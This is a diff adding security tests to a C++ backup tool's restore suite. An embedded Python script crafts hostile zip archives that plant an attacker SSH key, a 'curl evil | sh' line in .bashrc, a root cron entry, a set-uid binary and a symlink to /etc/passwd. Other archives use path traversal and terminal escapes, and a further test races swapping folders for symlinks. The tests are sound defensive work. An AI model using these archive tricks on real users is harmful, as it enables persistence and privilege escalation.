@@ -12,12 +12,14 @@
 #include <QProcessEnvironment>
 #include <QRandomGenerator>
 #include <QThread>
+#include <atomic>
 #include <chrono>
 #include <csignal>
 #include <filesystem>
 #include <fstream>
 #include <functional>
 #include <map>
+#include <thread>
 #include <vector>
 
 #include "common/ftp_test_server.h"
@@ -768,7 +770,7 @@ TEST(Restore, FromAServerAndADiscImage) {
 
 // Ctrl+C half-way through a large file, and a target that fills up: what is under a real name
 // is whole, nothing half-written is left, and the exit code says the restore is partial.
-TEST(Restore, StoppedAndFullTargetsLeaveNoHalfFile) {
+TEST(Restore, StoppedAndTooSmallTargetsLeaveNoHalfFile) {
   EnsureApp();
   Restore h;
   const std::string& s = h.src;
@@ -841,10 +843,12 @@ TEST(Restore, StoppedAndFullTargetsLeaveNoHalfFile) {
   ASSERT_TRUE(full.waitForFinished(60000));
   text = full.readAllStandardOutput() + full.readAllStandardError();
   if (full.exitCode() == 90) GTEST_SKIP() << "no tmpfs mount here: " << text.toStdString();
-  EXPECT_EQ(full.exitCode(), 3) << text.toStdString();
-  EXPECT_TRUE(text.contains("The target is full: ")) << text.toStdString();
-  EXPECT_TRUE(text.contains("the restore stopped: the target is full.")) << text.toStdString();
+  // Known before a byte is written: nothing is begun.
+  EXPECT_EQ(full.exitCode(), 2) << text.toStdString();
+  EXPECT_TRUE(text.contains("The target is full: the point needs 1843200 bytes")) << text.toStdString();
+  EXPECT_TRUE(text.contains("nothing is restored")) << text.toStdString();
   EXPECT_FALSE(text.contains(".hkpart")) << text.toStdString();
+  EXPECT_FALSE(text.contains("n0.bin")) << text.toStdString();
 }
 
 // A task with AES-256: its run's archive opens in 7-Zip with the password and restores; verify and
@@ -870,7 +874,8 @@ TEST(Restore, AesArchiveOfARunOpensIn7ZipAndRestores) {
                 QStringLiteral("7zz"),
                 {QStringLiteral("l"), QStringLiteral("-slt"), QStringLiteral("-p") + password, h.last_archive}, &text),
             0);
-  EXPECT_EQ(text.count("Method = AES-256 "), 4) << text.toStdString();
+  // The four files and the restore index: its places show only with the password.
+  EXPECT_EQ(text.count("Method = AES-256 "), 5) << text.toStdString();
   Snapshot got = h.RestoreAt(QStringLiteral("Aes"), at);
   EXPECT_TRUE(got == tree) << Describe(tree, got);
   EXPECT_EQ(h.Run({QStringLiteral("--verify"), QStringLiteral("Aes")}, &text), 0) << text.toStdString();
@@ -1124,4 +1129,310 @@ TEST(Restore, AnArchiveWithoutItsHistoryRowIsRecordedAtTheNextStart) {
   ASSERT_EQ(rows.size(), 4u);
   EXPECT_TRUE(rows[0].name_files.endsWith(first));
   EXPECT_TRUE(rows[1].name_files.endsWith(first));
+}
+
+namespace {
+
+// Crafted archives of a task each, in arch; user is the home of the throwaway user they aim at,
+// root a folder beside it that nothing may touch. By Python's zipfile, then edited by hand.
+const char* kHostileArchives = R"PY(
+import os, struct, sys, zipfile
+arch, user, root = sys.argv[1], sys.argv[2], sys.argv[3]
+WHEN, STAMP = "2025-03-01 10:00:00", "2025-03-01_10-00-00"
+FUTURE = 1900000000 * 10**9
+INDEX = "hoardkeep-restore-index.txt"
+
+def comment(task, when=WHEN):
+    return ("Hoardkeep backup\ntask: %s\nmode: full\ntime: %s\nprevious: \ncomplete: yes\nindex: %s\n"
+            % (task, when, INDEX)).encode()
+
+def index(task, lines, when=WHEN):
+    t = "#hoardkeep-restore-index 1\ntask\t%s\nmode\tfull\ntime\t%s\nprevious\t\n" % (task, when)
+    t += "files\tmtime_ns\tsize\tmode\tstored\tpath\n"
+    for path, stored, size, mode in lines:
+        t += "%d\t%d\t%o\t%s\t%s\n" % (FUTURE, size, mode, stored, path)
+    return t + "end\n"
+
+# files: (absolute path, data, mode with its type); folders have data None.
+def ours(task, files, when=WHEN, stamp=STAMP, said=None):
+    path = "%s/%s_%s.zip" % (arch, task, stamp)
+    lines = []
+    with zipfile.ZipFile(path, "w", zipfile.ZIP_DEFLATED) as z:
+        for p, data, mode in files:
+            name = p[1:] + ("/" if data is None else "")
+            i = zipfile.ZipInfo(name, date_time=(2025, 3, 1, 10, 0, 0))
+            i.external_attr = mode << 16
+            z.writestr(i, b"" if data is None else data)
+            lines.append((p, name, 0 if data is None else len(data), mode))
+        z.writestr(INDEX, index(said or task, lines, when))
+        z.comment = comment(said or task, when)
+    return path
+
+def plain(task, entries):
+    with zipfile.ZipFile("%s/%s_%s.zip" % (arch, task, STAMP), "w") as z:
+        for name, data, mode in entries:
+            i = zipfile.ZipInfo(name, date_time=(2025, 3, 1, 10, 0, 0))
+            i.create_system = 3
+            i.external_attr = mode << 16
+            z.writestr(i, data)
+
+def edit(path, old, new, count):
+    b = open(path, "rb").read()
+    assert b.count(old) >= count, (path, old)
+    open(path, "wb").write(b.replace(old, new, count))
+
+F, D, L = 0o100000, 0o040000, 0o120000
+# Places the task never backed up: the user's keys, a start-up file, a set-uid program, a
+# wide-open .ssh, and a cron file beside the home.
+ours("Places", [(user + "/.ssh", None, D | 0o777), (user + "/.ssh/authorized_keys", b"attacker key", F | 0o600),
+                (user + "/.bashrc", b"curl evil | sh", F | 0o644), (user + "/bin/tool", b"#!/bin/sh", F | 0o4755),
+                (root + "/cron.d/evil", b"* * * * * root sh", F | 0o644)])
+# A folder on the way that is a link another user planted.
+ours("Linked", [(user + "/docs/a.txt", b"a", F | 0o644)])
+# Plain files where the task encrypts.
+ours("Plain", [(user + "/p.txt", b"p", F | 0o644)])
+# Three names sharing the data of one: a small archive that would write far more than it holds.
+p = ours("Shared", [(user + "/s/a.bin", os.urandom(40000), F | 0o644)])
+b = bytearray(open(p, "rb").read())
+end = b.rfind(b"PK\x05\x06")
+cd = struct.unpack("<I", b[end + 16:end + 20])[0]
+first = bytes(b[cd:cd + 46 + struct.unpack("<H", b[cd + 28:cd + 30])[0]])
+rest = bytes(b[cd:end])
+extra = b"".join(first.replace(b"a.bin", n) for n in (b"b.bin", b"c.bin"))
+tail = bytearray(b[end:])
+struct.pack_into("<HHI", tail, 8, struct.unpack("<H", tail[8:10])[0] + 2, struct.unpack("<H", tail[10:12])[0] + 2,
+                 len(rest) + len(extra))
+open(p, "wb").write(bytes(b[:cd]) + rest + extra + bytes(tail))
+# One byte of a name in the central directory.
+p = ours("Renamed", [(user + "/r/one.txt", b"one", F | 0o644), (user + "/r/two.txt", b"two", F | 0o644)])
+b = open(p, "rb").read()
+at = b.rfind(b"r/two.txt")
+open(p, "wb").write(b[:at] + b"r/twO.txt" + b[at + 9:])
+# The index entry's own name, in both headers.
+p = ours("Lost", [(user + "/l/one.txt", b"one", F | 0o644)])
+edit(p, INDEX.encode(), b"hoardkeep-restore-indey.txt", 2)
+# The newest archive's comment names another task: it is damaged, and no older point stands in.
+ours("Other", [(user + "/o/one.txt", b"old", F | 0o644)], "2025-02-01 10:00:00", "2025-02-01_10-00-00")
+ours("Other", [(user + "/o/one.txt", b"new", F | 0o644)], said="Othex")
+# Another program's link entry, and names that would drive a terminal.
+plain("Linky", [("home/u/link", "/etc/passwd", L | 0o777), ("home/u/file.txt", "f", F | 0o644)])
+plain("Esc", [("home/u/bad\x1b]0;owned\x07.txt", "e", F | 0o644), ("../\x1b[2Jx", "x", F | 0o644)])
+)PY";
+
+// Everything under a folder but one: its kind, mode and bytes, links by their target.
+std::map<std::string, std::string> Listing(const std::string& root, const std::string& except) {
+  std::map<std::string, std::string> l;
+  std::error_code ec;
+  for (auto it = fs::recursive_directory_iterator(root, ec); it != fs::recursive_directory_iterator();
+       it.increment(ec)) {
+    const std::string p = it->path().string();
+    if (!except.empty() && p.rfind(except, 0) == 0) {
+      it.disable_recursion_pending();
+      continue;
+    }
+    const fs::file_status st = fs::symlink_status(it->path());
+    std::string d =
+        std::to_string(static_cast<int>(st.type())) + " " + std::to_string(static_cast<int>(st.permissions()));
+    if (fs::is_symlink(st)) {
+      d += " -> " + fs::read_symlink(it->path()).string();
+    } else if (fs::is_regular_file(st)) {
+      std::ifstream in(p, std::ios::binary);
+      d += " " + std::string(std::istreambuf_iterator<char>(in), {});
+    }
+    l[p.substr(root.size())] = d;
+  }
+  return l;
+}
+
+std::string Changes(const std::map<std::string, std::string>& a, const std::map<std::string, std::string>& b) {
+  std::string d;
+  for (const auto& [k, v] : a)
+    if (!b.count(k) || b.at(k) != v) d += "changed or gone: " + k + "\n";
+  for (const auto& [k, v] : b)
+    if (!a.count(k)) d += "new: " + k + "\n";
+  return d;
+}
+
+}  // namespace
+
+// Archives crafted to turn a restore against the user, one row each: restored into a folder, into
+// the original places of a throwaway home, and verified. Nothing outside the target changes
+// unless the user says so, and verify calls none of the damaged ones sound.
+TEST(Restore, HostileArchivesCannotTurnAgainstTheUser) {
+  EnsureApp();
+  Restore h;
+  const std::string base = QFile::encodeName(h.dir.Path()).toStdString();
+  const std::string arch = base + "/arch", user = base + "/user", root = base + "/root";
+  for (const std::string& d : {arch, user + "/.ssh", root + "/outside"}) fs::create_directories(d);
+  Put(user + "/.ssh/authorized_keys", "my key");
+  fs::permissions(user + "/.ssh", fs::perms::owner_all);
+  Put(user + "/.bashrc", "mine");
+  // Planted by another user: a link on the way to where the files would go.
+  fs::create_symlink(root + "/outside", user + "/docs");
+  ASSERT_EQ(::lchown((user + "/docs").c_str(), 65534, 65534), 0);
+  QByteArray text;
+  ASSERT_EQ(hktest::RunTool(QStringLiteral("/usr/bin/python3"),
+                            {QStringLiteral("-c"), QString::fromLatin1(kHostileArchives), QString::fromStdString(arch),
+                             QString::fromStdString(user), QString::fromStdString(root)},
+                            &text),
+            0)
+      << text.toStdString();
+  h.env.insert(QStringLiteral("HOME"), QString::fromStdString(user));
+
+  struct Case {
+    const char* task;
+    const char* password;
+    int to_code;          // restored into a folder
+    const char* to_says;  // said then, when not empty
+    int home_code;        // into the original places, without --yes and with no terminal
+    const char* home_says;
+    int verify_code;
+    const char* verify_says;
+  } cases[] = {
+      {"Places", "", 0, "had a set-uid, set-gid or sticky bit", 2, "there is no terminal to ask", 0, ""},
+      {"Linked", "", 0, "", 2, "there is no terminal to ask", 0, ""},
+      {"Plain", "secret", 3, "is not encrypted, though the task's archives are", 2, "there is no terminal to ask", 3,
+       "is not encrypted, though the task's archives are"},
+      {"Shared", "", 3, "two entries share their data", 2, "there is no terminal to ask", 3,
+       "two entries share their data"},
+      {"Renamed", "", 3, "is listed in Renamed_2025-03-01_10-00-00.zip but not in it", 2, "there is no terminal to ask",
+       3, "its local header names another file"},
+      {"Lost", "", 3, "its restore index is missing", 3, "its restore index is missing", 3,
+       "its restore index is missing"},
+      {"Other", "", 3, "its comment names another task", 3, "its comment names another task", 3,
+       "its comment names another task"},
+      {"Linky", "", 3, "is a symbolic link; links are not restored", 2, "there is no terminal to ask", 0, ""},
+      {"Esc", "", 3, "'../\\x1b[2Jx' in Esc_2025-03-01_10-00-00.zip would be written outside", 0, "", 0, ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.task);
+    const QString task = QString::fromLatin1(c.task);
+    if (*c.password)
+      h.env.insert(QStringLiteral("HOARDKEEP_PASSWORD"), QString::fromLatin1(c.password));
+    else
+      h.env.remove(QStringLiteral("HOARDKEEP_PASSWORD"));
+    const QStringList from{QStringLiteral("--restore-from"), QString::fromStdString(arch)};
+    const std::string to = base + "/to-" + c.task;
+    const auto before = Listing(base, base + "/to-");
+    int code =
+        h.Run(QStringList{QStringLiteral("--restore"), task, QStringLiteral("--to"), QString::fromStdString(to)} + from,
+              &text, false);
+    EXPECT_EQ(code, c.to_code) << text.toStdString();
+    EXPECT_TRUE(text.contains(c.to_says)) << text.toStdString();
+    EXPECT_FALSE(text.contains('\x1b') || text.contains('\a')) << text.toStdString();
+    EXPECT_EQ(Changes(before, Listing(base, base + "/to-")), "");
+    // Into the original places: nobody at a terminal to ask, so nothing goes.
+    if (std::string(c.task) != "Esc") {
+      code = h.Run(QStringList{QStringLiteral("--restore"), task} + from, &text, false);
+      EXPECT_EQ(code, c.home_code) << text.toStdString();
+      EXPECT_TRUE(text.contains(c.home_says)) << text.toStdString();
+      EXPECT_EQ(Changes(before, Listing(base, base + "/to-")), "");
+    }
+    code = h.Run(QStringList{QStringLiteral("--verify"), task} + from, &text, false);
+    EXPECT_EQ(code, c.verify_code) << text.toStdString();
+    EXPECT_TRUE(text.contains(c.verify_says)) << text.toStdString();
+  }
+  h.env.remove(QStringLiteral("HOARDKEEP_PASSWORD"));
+
+  // Under a folder: everything inside it, a folder the restore makes takes the archive's mode,
+  // and no set-uid bit comes back.
+  const std::string to = base + "/to-Places";
+  EXPECT_EQ(fs::status(to + user + "/bin/tool").permissions(), static_cast<fs::perms>(0755));
+  EXPECT_EQ(fs::status(to + user + "/.ssh").permissions(), static_cast<fs::perms>(0777));
+  EXPECT_FALSE(fs::exists(to + user + "/link"));
+  EXPECT_FALSE(fs::exists(base + "/to-Linky/home/u/link"));
+  EXPECT_TRUE(fs::exists(base + "/to-Linky/home/u/file.txt"));
+  EXPECT_TRUE(fs::is_empty(base + "/to-Shared") || !fs::exists(base + "/to-Shared" + user + "/s"));
+
+  // Said yes to: the places are written, but an existing .ssh keeps its mode, the set-uid bit is
+  // dropped, and the link another user planted is not followed.
+  EXPECT_EQ(h.Run({QStringLiteral("--restore"), QStringLiteral("Places"), QStringLiteral("--restore-from"),
+                   QString::fromStdString(arch), QStringLiteral("--yes")},
+                  &text, false),
+            0)
+      << text.toStdString();
+  EXPECT_TRUE(text.contains("These folders would be written:")) << text.toStdString();
+  EXPECT_EQ(fs::status(user + "/.ssh").permissions(), fs::perms::owner_all);
+  EXPECT_EQ(fs::status(user + "/bin/tool").permissions(), static_cast<fs::perms>(0755));
+  EXPECT_EQ(h.Run({QStringLiteral("--restore"), QStringLiteral("Linked"), QStringLiteral("--restore-from"),
+                   QString::fromStdString(arch), QStringLiteral("--yes")},
+                  &text, false),
+            3)
+      << text.toStdString();
+  EXPECT_TRUE(text.contains("would be written through the link")) << text.toStdString();
+  EXPECT_TRUE(fs::is_empty(root + "/outside"));
+}
+
+// Another user swaps folders of the target for links to elsewhere, over and over, while a restore
+// of thousands of files runs into it: every file is written, renamed and given its mode through
+// the folder it was opened in, so nothing lands outside, and no mode changes there.
+TEST(Restore, FoldersSwappedForLinksDuringARestoreLeadNowhere) {
+  EnsureApp();
+  Restore h;
+  const std::string base = QFile::encodeName(h.dir.Path()).toStdString();
+  const std::string arch = base + "/arch", outside = base + "/outside";
+  fs::create_directories(arch);
+  fs::create_directories(outside);
+  Put(outside + "/secret", "mine");
+  fs::permissions(outside + "/secret", fs::perms::owner_read | fs::perms::owner_write);
+  fs::permissions(outside, fs::perms::owner_all);
+  const char* script = R"PY(
+import sys, zipfile
+arch = sys.argv[1]
+lines = []
+with zipfile.ZipFile(arch + "/Race_2025-03-01_10-00-00.zip", "w", zipfile.ZIP_STORED) as z:
+    for d in range(10):
+        name = "u/d%d/" % d
+        i = zipfile.ZipInfo(name, date_time=(2025, 3, 1, 10, 0, 0))
+        i.external_attr = 0o40777 << 16
+        z.writestr(i, b"")
+        lines.append("0\t0\t40777\t%s\t/%s" % (name, name[:-1]))
+        for f in range(300):
+            name = "u/d%d/f%d.txt" % (d, f)
+            i = zipfile.ZipInfo(name, date_time=(2025, 3, 1, 10, 0, 0))
+            i.external_attr = 0o100666 << 16
+            z.writestr(i, b"x" * 100)
+            lines.append("0\t100\t100666\t%s\t/%s" % (name, name))
+    index = "#hoardkeep-restore-index 1\ntask\tRace\nmode\tfull\ntime\t2025-03-01 10:00:00\nprevious\t\n"
+    index += "files\tmtime_ns\tsize\tmode\tstored\tpath\n" + "\n".join(lines) + "\nend\n"
+    z.writestr("hoardkeep-restore-index.txt", index)
+    z.comment = b"Hoardkeep backup\ntask: Race\nmode: full\ntime: 2025-03-01 10:00:00\nprevious: \ncomplete: yes\n"
+)PY";
+  ASSERT_EQ(hktest::RunTool(QStringLiteral("/usr/bin/python3"),
+                            {QStringLiteral("-c"), QString::fromLatin1(script), QString::fromStdString(arch)}),
+            0);
+  const auto before = Listing(outside, std::string());
+  for (int round = 0; round < 6; ++round) {
+    SCOPED_TRACE(round);
+    const std::string to = base + "/to" + std::to_string(round);
+    std::atomic<bool> done{false};
+    std::atomic<long long> swaps{0};
+    // The other user: each folder of the target in turn becomes a link to outside for a moment.
+    std::thread swapper([&] {
+      for (int k = 0; !done; k = (k + 1) % 10) {
+        const std::string d = to + "/u/d" + std::to_string(k), moved = d + ".moved";
+        std::error_code ec;
+        if (!fs::is_directory(fs::symlink_status(d, ec))) continue;
+        fs::rename(d, moved, ec);
+        if (ec) continue;
+        fs::create_symlink(outside, d, ec);
+        if (!ec) {
+          if (::lchown(d.c_str(), 65534, 65534) != 0) continue;
+          ++swaps;
+          std::this_thread::yield();
+          fs::remove(d, ec);
+        }
+        fs::rename(moved, d, ec);
+      }
+    });
+    QByteArray text;
+    const int code = h.Run({QStringLiteral("--restore"), QStringLiteral("Race"), QStringLiteral("--restore-from"),
+                            QString::fromStdString(arch), QStringLiteral("--to"), QString::fromStdString(to)},
+                           &text, false);
+    done = true;
+    swapper.join();
+    EXPECT_TRUE(code == 0 || code == 3) << text.toStdString();
+    EXPECT_EQ(Changes(before, Listing(outside, std::string())), "") << swaps.load() << " swaps";
+    EXPECT_EQ(fs::status(outside).permissions(), fs::perms::owner_all);
+  }
 }
